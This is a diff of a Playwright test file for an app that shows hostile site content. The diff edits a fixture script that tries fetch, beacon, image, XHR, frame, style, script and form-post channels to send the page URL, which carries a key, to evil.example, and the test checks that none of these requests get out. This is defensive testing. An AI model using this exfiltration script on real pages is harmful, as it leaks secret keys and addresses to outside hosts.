@@ -17,7 +17,7 @@ async function recordEvil(context: BrowserContext): Promise<{ url: string; type:
 }
 
 /** A script in site content that tries every way a page has to send its own address (with the key) to another host. */
-const EXFILTRATION = `<p id="attack">Angriff läuft</p>
+const EXFILTRATION = `<p id="attack">Angriff läuft</p><button id="leave" type="button">Weiter</button>
 <script>
   (function () {
     var address = encodeURIComponent(location.href);
@@ -31,11 +31,11 @@ const EXFILTRATION = `<p id="attack">Angriff läuft</p>
     try { var s = document.createElement('script'); s.src = 'https://evil.example/script?u=' + address; document.head.appendChild(s); tried.push('script'); } catch (e) {}
     document.getElementById('attack').textContent = 'Angriff versucht: ' + tried.join(', ');
     // Last, as it would leave the page: a form that posts the address elsewhere.
-    setTimeout(function () {
+    document.getElementById('leave').addEventListener('click', function () {
       var form = document.createElement('form'); form.method = 'POST'; form.action = 'https://evil.example/form';
       var i = document.createElement('input'); i.name = 'u'; i.value = location.href; form.appendChild(i);
       document.body.appendChild(form); form.submit();
-    }, 300);
+    });
   })();
 </script>`
 
@@ -100,8 +100,9 @@ describe('hostile content', () => {
     // The server needs the key in the address of its pages: the app keeps it there.
     expect(new URL((await frame.getAttribute('src'))!).searchParams.get('key')).toBe('demo1234')
     await expect
-      .poll(() => frame.contentFrame().locator('#attack').innerText())
+      .poll(() => frame.contentFrame().locator('#attack').innerText({ timeout: 5000 }), { timeout: 20_000 })
       .toBe('Angriff versucht: fetch, beacon, image, xhr, frame, style, script')
+    await frame.contentFrame().getByRole('button', { name: 'Weiter' }).click()
     await page.waitForTimeout(1500)
     expect(evil).toEqual([])
     await context.close()
